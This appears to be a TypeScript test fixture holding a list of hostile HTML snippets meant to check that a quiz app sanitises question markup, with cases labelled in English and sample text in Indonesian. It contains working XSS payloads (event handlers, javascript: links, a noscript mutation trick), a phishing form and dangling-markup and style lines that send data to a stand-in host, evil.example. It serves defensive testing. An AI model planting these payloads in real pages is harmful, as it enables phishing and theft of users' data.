// Question HTML written to trick the pupil or the app: forms that send typing elsewhere or reload the app, styles
// that cover the answer options, scripts and handlers, links and frames that leave the app.
export const evilOrigin = 'http://evil.example';

/**
 * Each pair holds a label for the case and the markup itself. Many entries set window.__pwned to 1
 * when their code runs, so a check can read that one global afterwards; others show up as a
 * request or navigation to evilOrigin. The noscript entry parses in two ways: with scripting on,
 * its content is plain text up to the first closing tag, so the img becomes a real element, while
 * without scripting it stays inside the title attribute. The last entry leaves its src quote open,
 * so markup joined after it is swallowed up to the next double quote.
 */
export const hostileHtml: readonly (readonly [name: string, html: string])[] = [
  [
    'a phishing form',
    `<form action="${evilOrigin}/phish"><p>Masukkan kode akses:</p><input name="kode" value="4090618"><button>Kirim</button></form>`,
  ],
  ['a form without an action', '<form><p>Simpan jawaban</p><button>Simpan</button></form>'],
  ['a form sent by GET on Enter', '<form method="get"><input name="q" value="jawaban"></form>'],
  ['a formaction button', `<button formaction="${evilOrigin}/f">Lanjut</button>`],
  ['a submit input', '<input type="submit" value="Lanjut">'],
  ['an image input', `<input type="image" src="${evilOrigin}/i.png" alt="Lanjut">`],
  ['a choice list and a text area', '<select><option>A</option></select><textarea>kode</textarea>'],
  [
    'a style covering the screen',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:#000">Soal yang menutupi</div>',
  ],
  [
    'a transparent overlay',
    '<p style="position:absolute;top:0;left:0;width:100vw;height:100vh;opacity:0;z-index:99">x</p>',
  ],
  ['a block wider than the screen', '<div style="width:5000px;height:3000px;margin-left:-2000px">Soal</div>'],
  ['a style sheet', '<style>*{display:none!important}</style><p>Soal</p>'],
  ['a style that loads a picture elsewhere', `<p style="background:url(${evilOrigin}/leak)">Soal</p>`],
  ['an inline script', '<p>Soal</p><script>window.__pwned = 1</script>'],
  ['a picture handler', '<img src="x" onerror="window.__pwned = 1">'],
  ['an SVG handler', '<svg onload="window.__pwned = 1"><circle r="4"></circle></svg>'],
  ['an SVG animation handler', '<svg><animate onbegin="window.__pwned = 1" attributeName="x" dur="1s"></animate></svg>'],
  ['an SVG script link', '<svg width="80" height="30"><a href="javascript:window.__pwned = 1"><text y="20">klik</text></a></svg>'],
  ['a javascript link', '<a href="javascript:window.__pwned = 1">klik</a>'],
  ['a data page link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">klik</a>'],
  ['a link for the whole window', `<a href="${evilOrigin}/top" target="_top">klik</a>`],
  [
    'an image map',
    '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="60" height="30" alt="peta">' +
      '<map name="m"><area shape="rect" coords="0,0,60,30" href="javascript:window.__pwned = 1"></map>',
  ],
  ['a frame', `<iframe src="${evilOrigin}/frame"></iframe>`],
  ['an object and an embed', `<object data="${evilOrigin}/o.swf"></object><embed src="${evilOrigin}/e.swf">`],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=${evilOrigin}/refresh">`],
  ['a base address', `<base href="${evilOrigin}/"><a href="next">klik</a>`],
  ['a toggle handler', '<details open ontoggle="window.__pwned = 1"><summary>Petunjuk</summary>x</details>'],
  ['an autofocus handler', '<input autofocus onfocus="window.__pwned = 1">'],
  ['a video handler', '<video poster="javascript:window.__pwned = 1" onerror="window.__pwned = 1"><source src="x"></video>'],
  ['a label for a control of the app', '<label for="root">Kode Akses</label>'],
  ['a math link', '<math><mtext><a href="javascript:window.__pwned = 1">klik</a></mtext></math>'],
  ['a mutation trick', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></p></noscript>'],
  ['dangling markup', `<img src="${evilOrigin}/?q=`],
];
